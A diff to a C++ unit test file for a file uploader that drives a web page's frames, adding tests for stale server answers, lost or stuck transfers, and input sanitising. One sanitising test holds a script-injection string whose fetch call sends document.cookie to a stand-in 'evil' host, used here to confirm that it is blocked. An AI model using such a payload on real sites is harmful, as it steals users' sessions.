@@ -19,6 +19,8 @@ public:
     bool loggedIn = true;
     bool createsFrames = true;
     bool answers = true; // false: the page never calls back (a destroyed page)
+    bool losesTransfers = false; // the page navigates while the body is handed over
+    bool holdsTransfers = false; // hand-overs never finish
     std::set<std::string> frames;
     std::vector<std::string> scripts;
     struct Load {
@@ -48,10 +50,11 @@ public:
     void loadRequestIntoFrame(const std::string& frame, const std::string& address,
                               const std::string& contentType, std::string body,
                               std::function<void(bool)> done) override {
-        if (!frames.count(frame))
+        if (!frames.count(frame) || losesTransfers)
             return done(false);
         loads.push_back({frame, address, contentType, std::move(body)});
-        done(true);
+        if (!holdsTransfers)
+            done(true);
     }
     void frameSource(const std::string& frame,
                      std::function<void(const std::u16string&)> done) override {
@@ -253,6 +256,56 @@ TEST_F(UploaderTest, AStuckPageDoesNotStopTheQueueForGood) {
     ASSERT_TRUE(page.pendingWait);
     page.endWait();
     EXPECT_EQ(page.loads.size(), 1u);
+}
+
+TEST_F(UploaderTest, AnOldAnswerDoesNotSettleTheSameAddressQueuedAgain) {
+    map.put(key('A'), {0, resume("a.doc"), u""});
+    tick();
+    ASSERT_EQ(map.find(key('A'))->Status, kv::kSent);
+    map.put(key('A'), {0, resume("a2.doc"), u""}); // downloaded again meanwhile
+    uploader.uploadResultReceived(answer("1", "ok", frame('A')));
+    EXPECT_EQ(map.find(key('A'))->Status, kv::kNotStarted);
+    EXPECT_EQ(page.frames.count(frame('A')), 0u); // the old frame still goes
+}
+
+TEST_F(UploaderTest, ARequestLostByThePageStaysSent) {
+    map.put(key('A'), {0, resume("a.doc"), u""});
+    page.losesTransfers = true;
+    tick();
+    EXPECT_EQ(map.find(key('A'))->Status, kv::kSent);
+    EXPECT_TRUE(map.find(key('A'))->ErrorText.empty());
+    tick();
+    EXPECT_TRUE(tips.empty());
+    EXPECT_TRUE(dropped.empty()); // the queue line stays for the next start
+}
+
+TEST_F(UploaderTest, AnAbandonedTickNeverSendsTwice) {
+    map.put(key('A'), {0, resume("a.doc"), u""});
+    page.holdsTransfers = true;
+    uploader.timerUploadTimer();
+    page.endWait();
+    ASSERT_EQ(page.loads.size(), 1u);
+    EXPECT_TRUE(uploader.tickRunning());
+    uploader.timerUploadTimer(); // skipped
+    uploader.timerUploadTimer(); // abandons the stuck tick
+    if (page.pendingWait)
+        page.endWait();
+    EXPECT_EQ(page.loads.size(), 1u);
+    EXPECT_EQ(map.find(key('A'))->Status, kv::kSent);
+}
+
+TEST_F(UploaderTest, OnlyLettersAndDigitsReachThePageScripts) {
+    const std::string bad = "x\");fetch('//evil/'+document.cookie);(\"";
+    map.put(bad, {0, resume("a.doc"), u""});
+    uploader.timerUploadTimer();
+    EXPECT_TRUE(page.scripts.empty());
+    // A frame name from the server's answer: the quotation mark already ends
+    // it; a backslash would escape the script's own quotation mark.
+    uploader.uploadResultReceived(answer("1", "ok", "zxiframe\\\\x"));
+    EXPECT_TRUE(page.scripts.empty());
+    EXPECT_TRUE(kv::Uploader::isFrameName(frame('A')));
+    EXPECT_FALSE(kv::Uploader::isFrameName(""));
+    EXPECT_FALSE(kv::Uploader::isFrameName("zxiframe-1"));
 }
 
 } // namespace
